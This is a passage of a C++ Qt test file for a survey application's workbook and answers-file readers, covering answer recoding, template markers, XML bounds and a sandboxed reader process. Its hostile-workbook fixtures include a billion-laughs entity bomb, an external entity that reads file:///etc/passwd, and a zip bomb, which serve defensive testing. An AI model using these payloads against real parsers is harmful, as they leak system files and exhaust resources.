// The readers of outside files: answer workbooks (.xlsx, .xls), the Excel
// import rules, answers files (SQLite and Jet) and the import buffer.
#include "capture/AnswersFile.h"
#include "capture/ExcelImport.h"
#include "capture/JetFile.h"
#include "capture/ReaderProcess.h"
#include "base/Keying.h"
#include "capture/Workbook.h"
#include "capture/XlsConversion.h"
#include "base/Schema.h"
#include "support/TempDataFolder.h"

#include <QCryptographicHash>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QScopeGuard>
#include <QSet>
#include <QStandardPaths>
#include <QTcpServer>
#include <QUdpSocket>
#include <QTemporaryDir>
#include <QThreadPool>
#include <QtTest>

#include "support/LoopbackServer.h"

#include <atomic>
#include <csignal>
#include <cstddef>
#include <memory>
#include <thread>
#include <vector>
#include <cstring>
#include <fcntl.h>
#include <sched.h>
#include <sys/file.h>
#include <sys/ipc.h>
#include <sys/msg.h>
#include <sys/resource.h>
#include <sys/shm.h>
#include <sys/socket.h>
#include <sys/syscall.h>
#include <sys/xattr.h>
#include <sys/un.h>
#include <sys/stat.h>
#include <sys/types.h>
#include <unistd.h>
#include <utime.h>

using namespace talvex;
using talvex::test::runTool;

namespace {

// Makes workbooks and answers files with outside tools, from a JSON recipe:
// {"kind": "xlsx"|"xls"|"sqlite", "path": ..., "sheets": {name: {ref: value}},
//  "shared": [sheet], "tables": {name: {col: value}}}


class Maker {
public:
    QString make(const QString& name, QJsonObject recipe)
    {
        const QString path = m_dir.filePath(name);
        recipe.insert(QStringLiteral("path"), path);
        const QString specPath = m_dir.filePath(name + QStringLiteral(".json"));
        QFile f(specPath);
        f.open(QIODevice::WriteOnly);
        f.write(QJsonDocument(recipe).toJson());
        f.close();
        int rc = -1;
        runTool(QStringLiteral(TALVEX_PYTHON), {QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/make_workbooks.py"), specPath}, &rc);
        return rc == 0 ? path : QString();
    }
    QString file(const QString& name, const QByteArray& bytes)
    {
        const QString path = m_dir.filePath(name);
        QFile f(path);
        f.open(QIODevice::WriteOnly);
        f.write(bytes);
        return path;
    }
    QString dir() const { return m_dir.path(); }

private:
    QTemporaryDir m_dir;
};

// A filled-in template: marker sheet, marker text and the given answer cells.
QJsonObject workbookSpec(const QString& kind, const QJsonObject& answers, const QJsonValue& marker = QJsonValue(),
                         const QString& sheet = excelimport::MarkerSheet)
{
    QJsonObject cells = answers;
    cells.insert(QStringLiteral("A1"), QStringLiteral("Item"));
    cells.insert(QStringLiteral("Z3"), marker.isUndefined() || marker.isNull() ? QJsonValue(excelimport::MarkerText) : marker);
    QJsonObject sheets;
    sheets.insert(QStringLiteral("Other"), QJsonObject{{QStringLiteral("C2"), 9}});
    sheets.insert(sheet, cells);
    return QJsonObject{{QStringLiteral("kind"), kind}, {QStringLiteral("sheets"), sheets}};
}

QByteArray fileHash(const QString& path)
{
    QFile f(path);
    if (!f.open(QIODevice::ReadOnly))
        return {};
    return QCryptographicHash::hash(f.readAll(), QCryptographicHash::Sha256);
}

// Answer tables of the buffer's shape with every item given the same code.
QJsonObject answerTables(const QString& code, const QString& yesNo, const QStringList& skipTables = {},
                         bool lowerCaseNames = false)
{
    QJsonObject tables;
    for (int t = 1; t <= 3; ++t) {
        const QString name = QStringLiteral("Answer%1").arg(t);
        if (skipTables.contains(name))
            continue;
        QJsonObject cols{{QStringLiteral("Code"), QStringLiteral("77")}};
        for (const QString& c : schema::answerColumns(t))
            cols.insert(c, c.toInt() >= 242 ? yesNo : code);
        tables.insert(lowerCaseNames ? name.toLower() : name, cols);
    }
    return tables;
}

} // namespace

namespace {
// What a workbook import came to, for the data tables: Imported, or the
// status of the refusal.
constexpr int Imported = -1;
int statusOf(const Expected<excelimport::ItemTexts, excelimport::ImportError>& r)
{
    return r ? Imported : int(r.error().status);
}

// Limits for reads whose deadline is not what is tested: on a loaded
// machine LibreOffice may take longer than the window's ten seconds to start
// and convert.
reader::Limits patientLimits()
{
    reader::Limits limits;
    limits.deadlineMs = 180000;
    return limits;
}

// A workbook read the way the window reads it: by the reader process, its
// reply checked here. A reader fault counts as unreadable.
Expected<excelimport::ItemTexts, excelimport::ImportError> importThroughReader(const QString& path,
                                                                              const reader::Limits& limits = patientLimits())
{
    const reader::Outcome o = reader::readFile(reader::Job::Workbook, path, limits);
    if (!o.hasReply())
        return unexpected(excelimport::ImportError{excelimport::ImportError::Unreadable, o.detail, {}});
    if (!o.reply.refusal.isEmpty())
        return unexpected(excelimport::ImportError{excelimport::ImportError::Unreadable, o.reply.refusal, {}});
    return excelimport::checkTemplateCells(o.reply.cells);
}

// The reader's probe, run inside the shut-in reader with the given test
// settings ("probe" and how it is shut in): it tries the loopback listener
// at this port by TCP and UDP, reads the outside file and makes the made
// one. Its one-line reply, or nothing when it did not end in time.
QByteArray probeFromInside(quint16 port, const QString& outside, const QString& made, const QString& privateDir,
                           const QString& settings)
{
    QProcess p;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("TALVEX_READER_FAULT"), settings);
    env.insert(QStringLiteral("TALVEX_READER_PROBE"), QStringLiteral("%1;%2;%3").arg(port).arg(outside, made));
    p.setProcessEnvironment(env);
    p.start(reader::ReaderProcess::defaultProgram(),
            {QStringLiteral("--answers"), QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/jet4-sample.mdb"),
             QStringLiteral("--private"), privateDir, QStringLiteral("--max-file-bytes"), QStringLiteral("1000000")});
    if (!p.waitForFinished(60000)) {
        p.kill();
        p.waitForFinished();
        return {};
    }
    return p.readAllStandardOutput();
}
} // namespace

class TestReaders : public QObject {
    Q_OBJECT

private slots:
    void recodingTable_data();
    void recodingTable();
    void cellOutsideScaleRefusesWorkbook();

    void xlsxImport_data();
    void xlsxImport();
    void xlsImport();
    void workbookDigitsOfAnyScript_data();
    void workbookDigitsOfAnyScript();
    void workbookCellsWithDirectionMarks();
    void numbersAndTextsReadAlike();
    void hostileWorkbooks_data();
    void hostileWorkbooks();
    void shippedTemplateIsAccepted();

    void xmlBounds_data();
    void xmlBounds();
    void boundlessXmlIsRefusedQuickly_data();
    void boundlessXmlIsRefusedQuickly();
    void formulasAndProtection();
    void readerFaultsEndInTheirReason_data();
    void readerFaultsEndInTheirReason();
    void hostileFilesThroughTheReader_data();
    void hostileFilesThroughTheReader();
    void walAnswersFileIsReadFromItsCopy();

    void linksReachNothingOutside();
    void shutInReaderReachesNothing();
    void readerStartsNothingOnceShutIn_data();
    void readerStartsNothingOnceShutIn();
    void sealHoldsWithoutNamespaces();
    void xlsIsRefusedWhereTheReaderCannotBeShutIn();
    void everyReadEndsOnTime_data();
    void everyReadEndsOnTime();
    void heavyWorkbookEndsOnTime();
    void converterKilledFromOutsideIsSaidSo();
    void signalEndsAreJudgedByWhatIsSeen_data();
    void signalEndsAreJudgedByWhatIsSeen();
    void protectionIsNotAPassword_data();
    void protectionIsNotAPassword();
    void shippedReaderIgnoresTestSettings();
    void socketsOutsideAreOutOfReach_data();
    void socketsOutsideAreOutOfReach();
    void callsOutsideChangeNothing_data();
    void callsOutsideChangeNothing();
    void diskUsedCountsFilesHeldOpen();
    void diskBudgetEndsTheRead_data();
    void diskBudgetEndsTheRead();
    void diskWatchHoldsWithoutNamespaces_data();
    void diskWatchHoldsWithoutNamespaces();
    void hiddenFolderIsCountedOrRemoved_data() { socketsOutsideAreOutOfReach_data(); }
    void hiddenFolderIsCountedOrRemoved();
    void manyFoldersEndTheRead();
    void halfBuiltViewIsNeverReadIn();
    void killedReaderTakesItsConverterAlong();
    void converterDiesWithTheReaderItself();
    void nothingOutlivesAKilledProgram();
    void abandonedFoldersAreRemovedAtStart();
    void onlyRegularFilesAreRead_data();
    void onlyRegularFilesAreRead();
    void refusalsSayWhatIsWrong_data();
    void refusalsSayWhatIsWrong();

    void jetLayerReadsFixtureLikeMdbExport();
    void jetTextsAreUtf8WhateverTheEnvironment();
    void goodSqliteAnswersFileLands();
    void answersFileDigitsOfAnyScript();
    void badAnswersFilesAreRefused_data();
    void badAnswersFilesAreRefused();

    void initTestCase();
    void cleanup();

private:
    Maker m_maker;
    QTemporaryDir m_temp; // the reader's private folders are made here
};

void TestReaders::initTestCase()
{
    QVERIFY(m_temp.isValid());
    qputenv("TMPDIR", QFile::encodeName(m_temp.path()));
}

void TestReaders::cleanup()
{
    // Every read takes its private folder with it, whatever its end (on
    // the application's pool, after the outcome).
    QVERIFY(QThreadPool::globalInstance()->waitForDone(120000));
    QCOMPARE(QDir(m_temp.path()).entryList({QStringLiteral("talvex-reader-*")}, QDir::AllEntries | QDir::Hidden),
             QStringList());
    qunsetenv("TALVEX_READER_FAULT");
    qunsetenv("TALVEX_READER_WRAPPER");
    qunsetenv("TALVEX_PROBE_DISK");
}

void TestReaders::recodingTable_data()
{
    QTest::addColumn<int>("item");
    QTest::addColumn<QString>("cell");
    QTest::addColumn<QString>("code");
    // item 1 reverse-keyed, item 2 and 241 direct-keyed
    const struct { int item; const char* cell; const char* code; } rows[] = {
        {1, "", ""},   {1, "0", ""},  {1, "1", "0"}, {1, "2", "1"}, {1, "3", "2"}, {1, "4", "3"}, {1, "5", "4"},
        {2, "", ""},   {2, "0", ""},  {2, "1", "4"}, {2, "2", "3"}, {2, "3", "2"}, {2, "4", "1"}, {2, "5", "0"},
        {241, "2", "3"}, {241, "1", "4"}, {240, "5", "0"}, {238, "5", "4"},
        // Typed on a Persian keyboard (or Arabic-Indic digits), blanks around ignored.
        {1, "۱", "0"}, {2, "١", "4"}, {1, "٥", "4"}, {2, "۵", "0"}, {1, "۰", ""}, {2, "٠", ""},
        {2, " ۳ ", "2"}, {241, "\u00A0۲", "3"}, {2, " 1", "4"}, {1, "1 ", "0"}, {1, "  ", ""},
    };
    for (const auto& r : rows)
        QTest::addRow("item %d cell '%s'", r.item, r.cell) << r.item << QString::fromUtf8(r.cell) << QString::fromUtf8(r.code);
}

void TestReaders::recodingTable()
{
    QFETCH(int, item);
    QFETCH(QString, cell);
    QFETCH(QString, code);
    const std::optional<QString> got = excelimport::recodeCell(item, cell);
    QVERIFY(got);
    QCOMPARE(*got, code);
    // The whole-workbook procedure gives the same code.
    excelimport::ItemTexts cells{};
    cells[item] = cell;
    const auto codes = excelimport::RecodeExcelAnswers(cells);
    QVERIFY(codes);
    QCOMPARE((*codes)[item], code);
}

void TestReaders::cellOutsideScaleRefusesWorkbook()
{
    for (const char* bad : {"7", "6", "1.5", "-1", "01", "x", "TRUE", "۶", "٩", "۱۲", "1 2", "۱ ۲", "۱.۵", "٠١"})
        QVERIFY2(!excelimport::recodeCell(5, QString::fromUtf8(bad)), bad);
    excelimport::ItemTexts cells{};
    for (int i = 1; i <= 241; ++i)
        cells[i] = QStringLiteral("3");
    cells[4] = QStringLiteral("7");
    cells[200] = QStringLiteral("1.5");
    const auto codes = excelimport::RecodeExcelAnswers(cells);
    QVERIFY(!codes);
    QCOMPARE(codes.error(), (QStringList{QStringLiteral("C5"), QStringLiteral("C201")}));
}

void TestReaders::xlsxImport_data()
{
    QTest::addColumn<QJsonObject>("recipe");
    QTest::addColumn<int>("status");
    QTest::addColumn<QStringList>("badCells");

    const QJsonObject answers{{QStringLiteral("C2"), 1}, {QStringLiteral("C3"), QStringLiteral("1")}, {QStringLiteral("C242"), 2}};
    QJsonObject sharedSpec = workbookSpec(QStringLiteral("xlsx"), answers);
    sharedSpec.insert(QStringLiteral("shared"), QJsonArray{excelimport::MarkerSheet});
    QTest::newRow("shared-string marker") << sharedSpec << Imported << QStringList();
    QTest::newRow("inline-string marker") << workbookSpec(QStringLiteral("xlsx"), answers) << Imported << QStringList();
    QTest::newRow("no marker sheet") << workbookSpec(QStringLiteral("xlsx"), answers, QJsonValue(), QStringLiteral("Sheet1"))
                                     << int(excelimport::ImportError::NotTemplate) << QStringList();
    QTest::newRow("marker with a trailing blank") << workbookSpec(QStringLiteral("xlsx"), answers, excelimport::MarkerText + u' ')
                                                  << int(excelimport::ImportError::NotTemplate) << QStringList();
    QTest::newRow("marker in other case") << workbookSpec(QStringLiteral("xlsx"), answers, excelimport::MarkerText.toUpper())
                                          << int(excelimport::ImportError::NotTemplate) << QStringList();
    QTest::newRow("empty marker") << workbookSpec(QStringLiteral("xlsx"), answers, QString())
                                  << int(excelimport::ImportError::NotTemplate) << QStringList();
    QJsonObject bad = answers;
    bad.insert(QStringLiteral("C5"), 7);
    bad.insert(QStringLiteral("C10"), 1.5);
    bad.insert(QStringLiteral("C11"), QStringLiteral("yes"));
    QTest::newRow("cells outside the scale") << workbookSpec(QStringLiteral("xlsx"), bad) << int(excelimport::ImportError::BadCells)
                                             << QStringList{QStringLiteral("C5"), QStringLiteral("C10"), QStringLiteral("C11")};
}

void TestReaders::xlsxImport()
{
    QFETCH(QJsonObject, recipe);
    QFETCH(int, status);
    QFETCH(QStringList, badCells);
    const QString path = m_maker.make(QStringLiteral("%1.xlsx").arg(QString::fromLatin1(QTest::currentDataTag()).replace(u' ', u'_')), recipe);
    QVERIFY(!path.isEmpty());
    const auto r = excelimport::importWorkbook(path);
    QCOMPARE(statusOf(r), status);
    if (status == Imported) {
        QCOMPARE((*r)[1], QStringLiteral("0")); // item 1 reverse-keyed, cell 1
        QCOMPARE((*r)[2], QStringLiteral("4")); // item 2 direct-keyed, text "1"
        QCOMPARE((*r)[241], QStringLiteral("3"));
        QCOMPARE((*r)[3], QString());
    } else {
        QCOMPARE(r.error().badCells, badCells);
    }
}

void TestReaders::xlsImport()
{
    // An .xls goes through the reader process, which converts it with
    // LibreOffice and reads the result as any .xlsx.
    QJsonObject answers{{QStringLiteral("C2"), 5}, {QStringLiteral("C3"), QStringLiteral("5")}, {QStringLiteral("C4"), 0},
                        {QStringLiteral("C242"), 2}};
    answers.insert(QStringLiteral("C50"), 8);
    const QString bad = m_maker.make(QStringLiteral("bad.xls"), workbookSpec(QStringLiteral("xls"), answers));
    QVERIFY(!bad.isEmpty());
    const auto r = importThroughReader(bad);
    QCOMPARE(statusOf(r), int(excelimport::ImportError::BadCells));
    QCOMPARE(r.error().badCells, QStringList{QStringLiteral("C50")});
    answers.remove(QStringLiteral("C50"));

    // The kind is told by the bytes, not the name.
    const QString good = m_maker.make(QStringLiteral("good-as.xlsx"), workbookSpec(QStringLiteral("xls"), answers));
    QVERIFY(!good.isEmpty());
    const auto ok = importThroughReader(good);
    QVERIFY2(ok, qPrintable(ok ? QString() : ok.error().reason));
    QCOMPARE((*ok)[1], QStringLiteral("4"));
    QCOMPARE((*ok)[2], QStringLiteral("0"));
    QCOMPARE((*ok)[3], QString());
    QCOMPARE((*ok)[241], QStringLiteral("3"));

    // In this process an .xls is never opened: only the reader converts it.
    QVERIFY(!Workbook::open(good));
}

// A workbook filled in on a Persian keyboard: every answer a text cell of
// Persian or Arabic-Indic digits, some with blanks around them, reads whole
// as the same answers in 0..9 read; a digit past the scale, two digits or a
// blank between digits still refuse it, naming those cells.
void TestReaders::workbookDigitsOfAnyScript_data()
{
    QTest::addColumn<QString>("kind");
    QTest::addColumn<QString>("script");
    QTest::newRow("xlsx, Persian, shared strings") << QStringLiteral("xlsx") << QStringLiteral("Persian");
    QTest::newRow("xlsx, Arabic-Indic, inline strings") << QStringLiteral("xlsx") << QStringLiteral("Arabic-Indic");
    QTest::newRow("xls, Persian") << QStringLiteral("xls") << QStringLiteral("Persian");
}

void TestReaders::workbookDigitsOfAnyScript()
{
    QFETCH(QString, kind);
    QFETCH(QString, script);
    const char16_t zero = script == u"Persian" ? 0x06F0 : 0x0660;
    const auto digit = [zero](int d) { return QString(QChar(char16_t(zero + d))); };
    QJsonObject answers;
    excelimport::ItemTexts expected{};
    for (int i = excelimport::FirstItem; i <= excelimport::LastItem; ++i) {
        const int d = i % 6; // 0 (no answer) .. 5
        answers.insert(excelimport::cellOfItem(i), i % 4 == 0 ? u' ' + digit(d) + u' ' : digit(d));
        expected[i] = excelimport::recodeCell(i, QString::number(d)).value_or(QStringLiteral("?"));
    }
    const auto import = [&](const QString& name) {
        QJsonObject recipe = workbookSpec(kind, answers);
        if (kind == u"xlsx" && script == u"Persian")
            recipe.insert(QStringLiteral("shared"), QJsonArray{excelimport::MarkerSheet});
        const QString path = m_maker.make(name + script + u'.' + kind, recipe);
        return kind == u"xls" ? importThroughReader(path) : excelimport::importWorkbook(path);
    };
    const auto read = import(QStringLiteral("digits-"));
    QVERIFY2(read, qPrintable(read ? QString() : read.error().reason));
    for (int i = excelimport::FirstItem; i <= excelimport::LastItem; ++i)
        QCOMPARE((*read)[i], expected[i]);

    answers.insert(QStringLiteral("C5"), digit(6));
    answers.insert(QStringLiteral("C6"), digit(1) + digit(2));
    answers.insert(QStringLiteral("C7"), digit(1) + u' ' + digit(2));
    const auto refused = import(QStringLiteral("bad-digits-"));
    QCOMPARE(statusOf(refused), int(excelimport::ImportError::BadCells));
    QCOMPARE(refused.error().badCells, (QStringList{QStringLiteral("C5"), QStringLiteral("C6"), QStringLiteral("C7")}));
}

void TestReaders::numbersAndTextsReadAlike()
{
    QJsonObject cells{{QStringLiteral("A1"), 3}, {QStringLiteral("A2"), QStringLiteral("3")}, {QStringLiteral("A3"), 3.0},
                      {QStringLiteral("A4"), 2.5}, {QStringLiteral("A5"), QString::fromUtf8("موافق")}};
    for (const QString& kind : {QStringLiteral("xlsx")}) {
        const QString path = m_maker.make(QStringLiteral("numbers.") + kind,
                                          QJsonObject{{QStringLiteral("kind"), kind},
                                                      {QStringLiteral("sheets"), QJsonObject{{QStringLiteral("S"), cells}}}});
        auto opened = Workbook::open(path);
        QVERIFY2(opened, qPrintable(opened.error()));
        Workbook& wb = **opened;
        QCOMPARE(wb.cellText(QStringLiteral("S"), QStringLiteral("A1")).value_or(QStringLiteral("failed")), QStringLiteral("3"));
        QCOMPARE(wb.cellText(QStringLiteral("S"), QStringLiteral("A2")).value_or(QStringLiteral("failed")), QStringLiteral("3"));
        QCOMPARE(wb.cellText(QStringLiteral("S"), QStringLiteral("A3")).value_or(QStringLiteral("failed")), QStringLiteral("3"));
        QCOMPARE(wb.cellText(QStringLiteral("S"), QStringLiteral("A4")).value_or(QStringLiteral("failed")), QStringLiteral("2.5"));
        QCOMPARE(wb.cellText(QStringLiteral("S"), QStringLiteral("A5")).value_or(QStringLiteral("failed")), QString::fromUtf8("موافق"));
        QCOMPARE(wb.cellText(QStringLiteral("S"), QStringLiteral("Q900")).value_or(QStringLiteral("failed")), QString());
        QVERIFY(!wb.cellText(QStringLiteral("Missing"), QStringLiteral("A1")));
    }
}

namespace {

// A minimal .xlsx package around one sheet part (and optional shared strings).
QByteArray xlsxWith(const QByteArray& sheetXml, bool deflate = true, const QByteArray& sharedStrings = {})
{
    QTemporaryDir dir;
    const QString script = QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/make_xlsx_package.py");
    QFile a(dir.filePath(QStringLiteral("sheet")));
    a.open(QIODevice::WriteOnly);
    a.write(sheetXml);
    a.close();
    QFile b(dir.filePath(QStringLiteral("shared")));
    b.open(QIODevice::WriteOnly);
    b.write(sharedStrings);
    b.close();
    const QString out = dir.filePath(QStringLiteral("out.xlsx"));
    runTool(QStringLiteral(TALVEX_PYTHON), {script, out, a.fileName(), b.fileName(), deflate ? QStringLiteral("1") : QStringLiteral("0")});
    QFile o(out);
    o.open(QIODevice::ReadOnly);
    return o.readAll();
}

QByteArray sheetOf(const QByteArray& cells)
{
    return "<worksheet xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><sheetData>" + cells
        + "</sheetData></worksheet>";
}

} // namespace

void TestReaders::hostileWorkbooks_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<int>("status");

    const QByteArray marker = "<row r=\"3\"><c r=\"Z3\" t=\"inlineStr\"><is><t>Talvex 240</t></is></c></row>";
    const QByteArray good = xlsxWith(sheetOf(marker));
    QTest::newRow("minimal good") << good << Imported;
    QTest::newRow("rich-text marker") << xlsxWith(sheetOf("<row r=\"3\"><c r=\"Z3\" t=\"s\"><v>0</v></c></row>"), true,
                                                  "<sst xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><si><r><t>Talvex</t></r>"
                                                  "<r><rPr><b/></rPr><t xml:space=\"preserve\"> 240</t></r><rPh><t>x</t></rPh></si></sst>")
                                      << Imported;
    QTest::newRow("empty file") << QByteArray() << int(excelimport::ImportError::Unreadable);
    QTest::newRow("not a workbook") << QByteArray("hello, world\n") << int(excelimport::ImportError::Unreadable);
    QTest::newRow("truncated") << good.left(good.size() / 2) << int(excelimport::ImportError::Unreadable);
    QTest::newRow("zip header only") << QByteArray("PK\x03\x04", 4) << int(excelimport::ImportError::Unreadable);
    QTest::newRow("ole2 header only") << QByteArray("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 8) + QByteArray(600, '\0')
                                      << int(excelimport::ImportError::Unreadable);
    QByteArray laughs = "<?xml version=\"1.0\"?><!DOCTYPE lolz [<!ENTITY lol \"lol\">";
    laughs += "<!ENTITY lol1 \"&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;\">";
    for (int i = 2; i <= 9; ++i)
        laughs += QByteArray("<!ENTITY lol") + QByteArray::number(i) + " \"" + QByteArray("&lol") + QByteArray::number(i - 1) + ";" + QByteArray("&lol")
            + QByteArray::number(i - 1) + ";&lol" + QByteArray::number(i - 1) + ";&lol" + QByteArray::number(i - 1) + ";&lol"
            + QByteArray::number(i - 1) + ";&lol" + QByteArray::number(i - 1) + ";&lol" + QByteArray::number(i - 1) + ";&lol"
            + QByteArray::number(i - 1) + ";&lol" + QByteArray::number(i - 1) + ";&lol" + QByteArray::number(i - 1) + ";\">";
    laughs += "]>" + sheetOf(marker.left(marker.indexOf("Talvex")) + "&lol9;" + marker.mid(marker.indexOf("</t>")));
    QTest::newRow("billion laughs") << xlsxWith(laughs) << int(excelimport::ImportError::Unreadable);
    QTest::newRow("external entity") << xlsxWith("<?xml version=\"1.0\"?><!DOCTYPE x [<!ENTITY e SYSTEM \"file:///etc/passwd\">]>"
                                                 + sheetOf("<row r=\"3\"><c r=\"Z3\" t=\"inlineStr\"><is><t>&e;</t></is></c></row>"))
                                     << int(excelimport::ImportError::Unreadable);
    // 60 MB of blanks inside the sheet: a few tens of kilobytes packed.
    QTest::newRow("zip bomb") << xlsxWith(sheetOf(marker + QByteArray(60 * 1024 * 1024, ' '))) << int(excelimport::ImportError::Unreadable);
    QTest::newRow("not well-formed") << xlsxWith(sheetOf(marker + "<row><c r=\"C2\"><v>1</v></row>")) << int(excelimport::ImportError::Unreadable);
    QTest::newRow("shared string out of range") << xlsxWith(sheetOf(marker + "<row r=\"4\"><c r=\"C4\" t=\"s\"><v>99</v></c></row>"))
                                                << int(excelimport::ImportError::Unreadable);
    QTest::newRow("huge row number") << xlsxWith(sheetOf(marker + "<row r=\"99999999999\"><c><v>1</v></c></row>"))
                                     << int(excelimport::ImportError::Unreadable);
    QTest::newRow("cells without references") << xlsxWith(sheetOf(marker + "<row r=\"2\"><c/><c/><c><v>5</v></c></row><row><c/><c/><c t=\"inlineStr\"><is><t>2</t></is></c></row>"))
                                              << Imported;
}

void TestReaders::hostileWorkbooks()
{
    QFETCH(QByteArray, bytes);
    QFETCH(int, status);
    const QString path = m_maker.file(QString::fromLatin1(QTest::currentDataTag()).replace(u' ', u'_') + QStringLiteral(".xlsx"), bytes);
    QElapsedTimer timer;
    timer.start();
    const auto r = excelimport::importWorkbook(path);
    QVERIFY(timer.elapsed() < 20000);
    QCOMPARE(statusOf(r), status);
    if (!r)
        QVERIFY(!r.error().reason.isEmpty());
    if (QByteArray(QTest::currentDataTag()) == "cells without references") {
        QCOMPARE((*r)[1], QStringLiteral("4")); // C2 = 5 on a reverse-keyed item
        QCOMPARE((*r)[2], QStringLiteral("3")); // C3 = "2" on a direct-keyed item
    }
}

void TestReaders::shippedTemplateIsAccepted()
{
    test::TempDataFolder tmp;
    QVERIFY2(tmp.ok(), qPrintable(tmp.error()));
    const QString path = tmp.path(excelimport::TemplateFileName);
    QVERIFY(QFile::exists(path));
    const auto r = excelimport::importWorkbook(path);
    QVERIFY2(r, qPrintable(r.error().reason));
    for (int i = 1; i <= 241; ++i)
        QCOMPARE((*r)[i], QString());
    // The outside tool agrees on the marks.
    const QByteArray out = runTool(QStringLiteral(TALVEX_PYTHON),
                                   {QStringLiteral("-c"),
                                    QStringLiteral("import openpyxl,sys; ws=openpyxl.load_workbook(sys.argv[1])[sys.argv[2]]; "
                                                   "print(ws['Z3'].value); print(sum(1 for r in range(2,243) if ws.cell(r,3).value is None))"),
                                    path, excelimport::MarkerSheet});
    QCOMPARE(out, excelimport::MarkerText.toUtf8() + "\n241\n");
}

namespace {

QByteArray sheetWithAttributes(int count)
{
    QByteArray attrs;
    attrs.reserve(count * 12);
    for (int i = 0; i < count; ++i)
        attrs += " a" + QByteArray::number(i) + "=\"1\"";
    return "<worksheet xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><sheetData><row r=\"1\"" + attrs
        + "/></sheetData></worksheet>";
}

QByteArray sheetNestedUnclosed(int depth)
{
    return "<worksheet xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><sheetData>"
        + QByteArray("<a>").repeated(depth);
}

} // namespace

void TestReaders::xmlBounds_data()
{
    QTest::addColumn<QByteArray>("xml");
    QTest::addColumn<QString>("refusal"); // empty: within bounds
    XmlBounds b;
    QTest::newRow("plain") << QByteArray("<?xml version=\"1.0\"?><a x=\"1\" y='2'><b/><c>t</c></a>") << QString();
    QTest::newRow("depth at the bound") << QByteArray("<a>").repeated(b.maxDepth) + QByteArray("</a>").repeated(b.maxDepth)
                                        << QString();
    QTest::newRow("depth past the bound") << QByteArray("<a>").repeated(b.maxDepth + 1) << QStringLiteral("deeper");
    QTest::newRow("closed siblings never add up") << QByteArray("<r>") + QByteArray("<a></a><b/>").repeated(10000) + "</r>"
                                                  << QString();
    QTest::newRow("attributes at the bound") << sheetWithAttributes(b.maxAttributes - 1) << QString();
    QTest::newRow("attributes past the bound") << sheetWithAttributes(b.maxAttributes + 1) << QStringLiteral("attributes");
    QTest::newRow("'=' and '>' inside values") << QByteArray("<a x=\"a=b>c\" y='=>'><b/></a>") << QString();
    QTest::newRow("long start tag") << "<a x=\"" + QByteArray(b.maxTagBytes + 10, 'x') + "\"/>" << QStringLiteral("longer");
    QTest::newRow("markup in comments and CDATA") << QByteArray("<a><!-- <b><b><b> --><![CDATA[<c><c>]]></a>") << QString();
    QTest::newRow("document type") << QByteArray("<!DOCTYPE a [<!ENTITY e \"x\">]><a>&e;</a>") << QStringLiteral("document type");
}

void TestReaders::xmlBounds()
{
    QFETCH(QByteArray, xml);
    QFETCH(QString, refusal);
    const Result r = checkXmlBounds(xml);
    QCOMPARE(r.has_value(), refusal.isEmpty());
    if (!refusal.isEmpty())
        QVERIFY2(r.error().contains(refusal), qPrintable(r.error()));
}

void TestReaders::boundlessXmlIsRefusedQuickly_data()
{
    QTest::addColumn<QByteArray>("bytes");
    // One element of 80,000 attributes (about 1 MB of XML, far less packed),
    // and some 12,000 nested elements never closed.
    QTest::newRow("80,000 attributes") << xlsxWith(sheetWithAttributes(80000));
    QTest::newRow("deep nesting") << xlsxWith(sheetNestedUnclosed(12000));
}

void TestReaders::boundlessXmlIsRefusedQuickly()
{
    QFETCH(QByteArray, bytes);
    const QString path = m_maker.file(QString::fromLatin1(QTest::currentDataTag()).remove(u',').replace(u' ', u'_') + ".xlsx", bytes);
    // Refused by the bound itself (its reason names it), not by running out
    // of time: a parser without the bound takes minutes on these, the
    // bounded one milliseconds, so a loaded machine's ten seconds still tell
    // them apart.
    const QString bound = QByteArray(QTest::currentDataTag()) == "deep nesting" ? QStringLiteral("deeper")
                                                                                 : QStringLiteral("attributes");
    QElapsedTimer timer;
    timer.start();
    const auto here = excelimport::importWorkbook(path);
    QVERIFY2(timer.elapsed() < 10000, qPrintable(QString::number(timer.elapsed())));
    QCOMPARE(statusOf(here), int(excelimport::ImportError::Unreadable));
    QVERIFY2(here.error().reason.contains(bound), qPrintable(here.error().reason));
    // The reader refuses it the same way, within its deadline (a fault
    // would say it ran out of time).
    const reader::Outcome there = reader::readFile(reader::Job::Workbook, path, patientLimits());
    QVERIFY2(there.hasReply(), qPrintable(there.detail));
    QVERIFY2(there.reply.refusal.contains(bound), qPrintable(there.reply.refusal));
}

void TestReaders::formulasAndProtection()
{
    // Made by LibreOffice: an .xls whose answers are formulas (their values
    // held in the file), and one whose structure is protected without a
    // password. Both read as the spreadsheet programs show them.
    const auto formulas = importThroughReader(QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
    QVERIFY2(formulas, qPrintable(formulas ? QString() : formulas.error().reason));
    for (int i = 1; i <= 241; ++i) // cell C(i+1) = i mod 5 (0 when a multiple of 5)
        QCOMPARE((*formulas)[i], *excelimport::recodeCell(i, i % 5 ? QString::number(i % 5) : QString()));
    const auto prot = importThroughReader(QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/protected.xls"));
    QVERIFY2(prot, qPrintable(prot ? QString() : prot.error().reason));
    for (int i = 1; i <= 241; ++i) // cell C(i+1) = i mod 5 + 1
        QCOMPARE((*prot)[i], *excelimport::recodeCell(i, QString::number(i % 5 + 1)));

    // A formula whose value the file does not hold (openpyxl never
    // calculates) is refused naming its cell, never taken for no answer.
    QJsonObject cells{{QStringLiteral("C2"), 1}, {QStringLiteral("C7"), QStringLiteral("=1+2")},
                      {QStringLiteral("C30"), QStringLiteral("=C2")}};
    const QString path = m_maker.make(QStringLiteral("uncomputed.xlsx"), workbookSpec(QStringLiteral("xlsx"), cells));
